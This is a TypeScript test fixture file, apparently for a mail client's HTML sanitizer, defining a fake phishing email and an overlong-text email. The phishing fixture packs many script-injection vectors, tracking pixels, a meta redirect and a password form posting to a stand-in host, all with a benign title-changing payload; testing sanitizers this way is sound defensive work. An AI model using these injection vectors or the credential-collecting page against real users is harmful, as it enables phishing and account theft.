import type { FakeMail } from '../fake-mail.ts'

const RUN = "document.title='Ran'"

/** Wants the user's password, and tries all that a web page could do. Whatever runs gives the window another title. */
export const phishing: FakeMail = {
  subject: 'Your mailbox will be closed TODAY',
  from: 'IT Service Desk <helpdesk@example.com.account-check.example>',
  receivedAt: '2026-03-02T05:59:59Z',
  html: `<html><head><title>Sign in</title><base href="https://account-check.example/">
<meta http-equiv="refresh" content="0;url=https://account-check.example/now">
<meta http-equiv="Content-Security-Policy" content="default-src * 'unsafe-inline'">
<link rel="prefetch" href="https://account-check.example/prefetch"><link rel="dns-prefetch" href="//seen.account-check.example">
<script>${RUN}</script><script src="https://account-check.example/run.js"></script>
<style>body { background: url(https://account-check.example/css.png) } a::after { content: "Invisible" }</style></head>
<body onload="${RUN}" background="https://account-check.example/background.png">
<img src="https://account-check.example/open.gif" srcset="https://account-check.example/open2.gif 2x" onerror="${RUN}" width="1">
<img src="x" onerror="${RUN}" alt="Example IT">
<svg onload="${RUN}"><script>${RUN}</script><image href="https://account-check.example/svg.png"/></svg>
<div style="position:fixed;inset:0;z-index:9999;background:#fff"><h1>Your mailbox will be closed today</h1>
<p>Dear ana@example.com,</p><p>your password <b>expires in 2 hours</b>. To keep your 4,211 messages, confirm it now:</p>
<p><a href="https://account-check.example/login?u=ana%40example.com" onclick="${RUN}">https://mail.example.com/password</a></p>
<p><a href="javascript:${RUN}">Keep my password</a> <a href="data:text/html,<script>${RUN}</script>">Ask me later</a> <a href="JaVaScRiPt&colon;${RUN}">Help</a></p>
<form action="https://account-check.example/collect" method="post"><input name="user" value="ana@example.com"><input type="password" name="password" autofocus onfocus="${RUN}"><button>Invisible: sign in</button></form></div>
<iframe src="https://account-check.example/frame"></iframe><iframe srcdoc="<script>parent.${RUN}</script>"></iframe>
<object data="https://account-check.example/object.swf"></object><embed src="https://account-check.example/embed.swf">
<video autoplay poster="https://account-check.example/poster.png" src="https://account-check.example/video.mp4"></video>
<audio autoplay src="https://account-check.example/audio.mp3"></audio>
<table background="https://account-check.example/table.png"><tr><td style="background-image:url('https://account-check.example/cell.png')">Case 88-1209</td></tr></table>
<p style="font-size:0">Invisible: words for the spam filter</p>
<p>&lt;script&gt;${RUN}&lt;/script&gt;</p><noscript><img src="https://account-check.example/noscript.gif"></noscript>
</body></html>`,
}

/** Fits no column and ends no line. */
export const unbroken: FakeMail = {
  subject: 'Fw:Fw:Fw:Fw: READ_THIS_BEFORE_MIDNIGHT_OR_LOSE_EVERYTHING_READ_THIS_BEFORE_MIDNIGHT_OR_LOSE_EVERYTHING',
  from: `${'=?utf-8?q?'.repeat(6)} <${'very.long.'.repeat(12)}name@unbroken.example>`,
  receivedAt: '2026-02-17T23:59:00Z',
  html: `<p>${'A'.repeat(400)}</p><p>${'Z\u0351\u0352\u0357\u035b'.repeat(60)}</p><ul><li>${'https://unbroken.example/'.padEnd(300, 'x')}</li></ul><table><tr><td>${'key'.repeat(60)}</td><td>value</td></tr></table><p><b>Send this to seven friends.</b></p>`,
}
